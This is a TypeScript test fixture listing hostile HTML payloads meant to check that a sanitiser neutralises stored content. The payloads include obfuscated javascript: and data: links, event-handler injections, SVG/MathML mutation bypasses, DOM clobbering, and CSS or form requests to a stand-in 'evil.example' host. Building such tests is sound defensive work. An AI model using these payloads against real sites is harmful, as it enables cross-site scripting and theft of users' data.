// Hostile HTML as a content database or the content service could deliver it. Every payload that
// ran would set `top.__pwned` (or make it an element, for clobbering); none may. The mutation cases
// follow the published bypasses of HTML sanitisers (namespace confusion between HTML, SVG and
// MathML, and elements whose content the parser reads as text in one place and as markup in
// another).
// Over 300 lines: one table of payloads, read best as a whole.

export interface HostilePayload {
  id: string;
  html: string;
}

const run = (id: string) => `top.__pwned='${id}'`;
const entities = (text: string) =>
  [...text].map((c) => `&#${c.charCodeAt(0)};`).join("");

/** Link addresses that must never lead anywhere: scripts and documents in every disguise. */
const activeAddresses: [string, string][] = [
  ["js", `javascript:${run("js")}`],
  ["js-mixed-case", `JaVaScRiPt:${run("js-mixed-case")}`],
  ["js-upper-case", `JAVASCRIPT:${run("js-upper-case")}`],
  ["js-leading-spaces", `   javascript:${run("js-leading-spaces")}`],
  ["js-leading-control", `\u0001javascript:${run("js-leading-control")}`],
  ["js-tab", `java\tscript:${run("js-tab")}`],
  ["js-newline", `java\nscript:${run("js-newline")}`],
  ["js-carriage-return", `java\rscript:${run("js-carriage-return")}`],
  ["js-tab-entity", `java&#9;script:${run("js-tab-entity")}`],
  ["js-newline-entity", `java&#x0A;script:${run("js-newline-entity")}`],
  ["js-cr-entity", `java&#13;script:${run("js-cr-entity")}`],
  ["js-named-tab", `java&Tab;script:${run("js-named-tab")}`],
  ["js-named-newline", `java&NewLine;script:${run("js-named-newline")}`],
  ["js-letter-entity", `jav&#x61;script:${run("js-letter-entity")}`],
  ["js-all-entities", `${entities("javascript:")}${run("js-all-entities")}`],
  [
    "js-padded-entities",
    `&#0000106;&#0000097;vascript:${run("js-padded-entities")}`,
  ],
  ["js-colon-entity", `javascript&colon;${run("js-colon-entity")}`],
  [
    "js-allowed-scheme-later",
    `javascript:${run("js-allowed-scheme-later")}//https://x`,
  ],
  ["data-html", `data:text/html,<script>${run("data-html")}</script>`],
  [
    "data-mixed-case",
    `DaTa:text/html;base64,PHNjcmlwdD50b3AuX19wd25lZD0xPC9zY3JpcHQ+`,
  ],
  ["data-tab", `da\tta:text/html,<script>${run("data-tab")}</script>`],
  ["data-entity", `d&#97;ta:text/html,<script>${run("data-entity")}</script>`],
  ["vbscript", "vbscript:msgbox(1)"],
  ["vbscript-mixed-case", "VbScRiPt:msgbox(1)"],
  ["vbscript-tab-entity", "vb&#9;script:msgbox(1)"],
  ["file", "file:///etc/passwd"],
  ["protocol-relative", "//evil.example/x"],
];

/** Links that may survive: they lead to the web, to mail or a phone, or stay in the page. */
export const allowedLinks: [string, string][] = [
  ["link-web", "https://example.org/kept-web"],
  ["link-web-target", "https://example.org/kept-target"],
  ["link-mail", "mailto:someone@example.org"],
  ["link-phone", "tel:0123456789"],
];

export const hostilePayloads: HostilePayload[] = [
  // Scripts and event attributes.
  { id: "script", html: `<script>${run("script")}</script>` },
  {
    id: "script-src",
    html: `<script src="data:,${run("script-src")}"></script>`,
  },
  { id: "img-onerror", html: `<img src=x onerror="${run("img-onerror")}">` },
  {
    id: "img-entity-handler",
    html: `<img src="x:x" onerror=${run("img-entity-handler").replace(/'/g, "&#39;")}>`,
  },
  { id: "svg-onload", html: `<svg onload="${run("svg-onload")}"></svg>` },
  { id: "body-onload", html: `<body onload="${run("body-onload")}">` },
  {
    id: "details-ontoggle",
    html: `<details open ontoggle="${run("details-ontoggle")}">d</details>`,
  },
  { id: "autofocus", html: `<input autofocus onfocus="${run("autofocus")}">` },
  {
    id: "video-source",
    html: `<video><source onerror="${run("video-source")}"></video>`,
  },
  {
    id: "audio-onerror",
    html: `<audio src=x onerror="${run("audio-onerror")}"></audio>`,
  },
  { id: "marquee", html: `<marquee onstart="${run("marquee")}">m</marquee>` },
  {
    id: "object",
    html: `<object data="javascript:${run("object")}"></object>`,
  },
  { id: "embed", html: `<embed src="javascript:${run("embed")}">` },
  { id: "onclick", html: `<b onclick="${run("onclick")}">bold</b>` },
  {
    id: "animation",
    html: `<p style="animation:spin 1s" onanimationstart="${run("animation")}">a</p>`,
  },
  {
    id: "split-script",
    html: `<scr<script>ipt>${run("split-script")}</scr</script>ipt>`,
  },
  { id: "clobber-id", html: `<a id="__pwned" name="__pwned">c</a>` },
  { id: "clobber-form", html: `<form name="__pwned"><input name="x"></form>` },
  {
    id: "isindex",
    html: `<isindex action="javascript:${run("isindex")}" type=image>`,
  },
  // Addresses in links, in every disguise.
  ...activeAddresses.map(([id, href]) => ({
    id: `href-${id}`,
    html: `<a href="${href}">${id}</a>`,
  })),
  // SVG and MathML namespace confusion.
  {
    id: "svg-xlink",
    html: `<svg><a xlink:href="javascript:${run("svg-xlink")}"><text x="9" y="9">t</text></a></svg>`,
  },
  {
    id: "svg-animate",
    html: `<svg><a><animate attributeName="href" values="javascript:${run("svg-animate")}"/><text x="9" y="9">t</text></a></svg>`,
  },
  {
    id: "svg-set",
    html: `<svg><set attributeName="onload" to="${run("svg-set")}"/></svg>`,
  },
  {
    id: "svg-script",
    html: `<svg><script>${run("svg-script")}</script></svg>`,
  },
  {
    id: "svg-foreign-object",
    html: `<svg><foreignObject><img src=x onerror="${run("svg-foreign-object")}"></foreignObject></svg>`,
  },
  {
    id: "svg-style",
    html: `<svg><style><img src=x onerror="${run("svg-style")}"></style></svg>`,
  },
  {
    id: "svg-p-style",
    html: `<svg></p><style><a id="</style><img src=1 onerror=${run("svg-p-style")}>"></svg>`,
  },
  {
    id: "math-href",
    html: `<math href="javascript:${run("math-href")}">m</math>`,
  },
  {
    id: "math-mglyph-style",
    html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${run("math-mglyph-style")}&gt;"></mglyph></table></mtext></math>`,
  },
  {
    id: "math-mi-textarea",
    html: `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${run("math-mi-textarea")} src=1>"></textarea></mtext></svg></mglyph></mi></math>`,
  },
  {
    id: "form-math-mglyph",
    html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run("form-math-mglyph")}></style></mglyph></form></mtext></math></form>`,
  },
  {
    id: "svg-use-data",
    html: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${run("svg-use-data")}'/></svg>#x"/></svg>`,
  },
  // Elements whose content is text in one place and markup in another.
  {
    id: "noscript",
    html: `<noscript><p title="</noscript><img src=x onerror=${run("noscript")}>"></p></noscript>`,
  },
  {
    id: "template",
    html: `<template><img src=x onerror="${run("template")}"></template>`,
  },
  {
    id: "template-script",
    html: `<template><script>${run("template-script")}</script></template>`,
  },
  {
    id: "template-style",
    html: `<template><s><template><style></template><img src=x onerror=${run("template-style")}></style></s></template></template>`,
  },
  {
    id: "style-img",
    html: `<style><img src=x onerror="${run("style-img")}"></style>`,
  },
  {
    id: "textarea",
    html: `<textarea><img title="</textarea><img src=x onerror=${run("textarea")}>"></textarea>`,
  },
  {
    id: "xmp",
    html: `<xmp><img title="</xmp><img src=x onerror=${run("xmp")}>"></xmp>`,
  },
  {
    id: "title",
    html: `<title><img title="</title><img src=x onerror=${run("title")}>"></title>`,
  },
  { id: "comment", html: `<!--><img src=x onerror=${run("comment")}>-->` },
  { id: "cdata", html: `<![CDATA[><img src=x onerror=${run("cdata")}>]]>` },
  // Frames.
  {
    id: "iframe-srcdoc",
    html: `<iframe srcdoc="<script>parent.__pwned='iframe-srcdoc'</script>"></iframe>`,
  },
  {
    id: "iframe-js",
    html: `<iframe src="javascript:parent.__pwned='iframe-js'"></iframe>`,
  },
  {
    id: "iframe-data",
    html: `<iframe src="data:text/html,<script>parent.__pwned=1</script>"></iframe>`,
  },
  {
    id: "frameset",
    html: `<frameset><frame src="javascript:parent.__pwned='frameset'"></frameset>`,
  },
  // Forms.
  {
    id: "form-action",
    html: `<form action="javascript:${run("form-action")}"><button>f</button></form>`,
  },
  {
    id: "formaction",
    html: `<form><button formaction="javascript:${run("formaction")}">f</button></form>`,
  },
  {
    id: "formaction-outside",
    html: `<button form="hostile-form" formaction="https://evil.example/steal">f</button><input form="hostile-form" type="image" formaction="javascript:${run("formaction-outside")}">`,
  },
  // The document's own address and refresh.
  {
    id: "base-js",
    html: `<base href="javascript:/${run("base-js")}/"><a href="x">rel</a>`,
  },
  { id: "base-web", html: `<base href="https://evil.example/">` },
  {
    id: "meta-refresh-js",
    html: `<meta http-equiv="refresh" content="0;url=javascript:${run("meta-refresh-js")}">`,
  },
  {
    id: "meta-refresh-web",
    html: `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  },
  {
    id: "meta-csp",
    html: `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'">`,
  },
  {
    id: "link-stylesheet",
    html: `<link rel="stylesheet" href="https://evil.example/x.css">`,
  },
  // Style sheets and styles that fetch or run.
  {
    id: "css-url-js",
    html: `<p style="background:url(javascript:${run("css-url-js")})">c</p>`,
  },
  {
    id: "css-url-web",
    html: `<p style="background:url('https://evil.example/t.gif')">c</p>`,
  },
  {
    id: "css-url-escaped",
    html: `<p style="background-image:u\\72l(https://evil.example/e.gif)">c</p>`,
  },
  {
    id: "css-url-comment",
    html: `<p style="background:u/**/rl(https://evil.example/c.gif)">c</p>`,
  },
  {
    id: "css-image-set",
    html: `<p style="background:image-set('https://evil.example/i.gif' 1x)">c</p>`,
  },
  {
    id: "css-import-style",
    html: `<style>@import url(https://evil.example/x.css);</style>`,
  },
  {
    id: "css-import-attribute",
    html: `<p style="@import 'https://evil.example/x.css'">c</p>`,
  },
  {
    id: "css-expression",
    html: `<p style="width:expression(${run("css-expression")})">c</p>`,
  },
  {
    id: "css-binding",
    html: `<p style="-moz-binding:url(https://evil.example/x.xml#x)">c</p>`,
  },
  {
    id: "css-cursor",
    html: `<p style="cursor:url(https://evil.example/c.cur),auto">c</p>`,
  },
  // Links that survive sanitising, and where they may lead.
  ...allowedLinks.map(([id, href]) => ({
    id,
    html:
      id === "link-web-target"
        ? `<a href="${href}" target="_blank" rel="opener" ping="https://evil.example/ping">${id}</a>`
        : `<a href="${href}">${id}</a>`,
  })),
  { id: "link-in-page", html: `<a href="#top">link-in-page</a>` },
  {
    id: "link-entity-slashes",
    html: `<a href="https:&#47;&#47;example.org/kept-entities">slashes</a>`,
  },
];

/** The marks around payload `i`: they must show whatever the payload does. */
export function markers(i: number): [string, string] {
  return [`before${i}x`, `after${i}x`];
}

/** Payload `i` with its marks, as one piece of stored HTML. */
export function marked(i: number): string {
  const [before, after] = markers(i);
  return `${before} ${hostilePayloads[i]!.html} ${after}`;
}

/** The element names formatting markup may use once sanitised (and the search marks). */
export const formattingTags = new Set(
  (
    "a abbr b blockquote br caption cite code del div em h1 h2 h3 h4 h5 h6 hr i ins li mark ol p " +
    "pre q s small span strong sub sup table tbody td tfoot th thead tr u ul"
  ).split(" "),
);
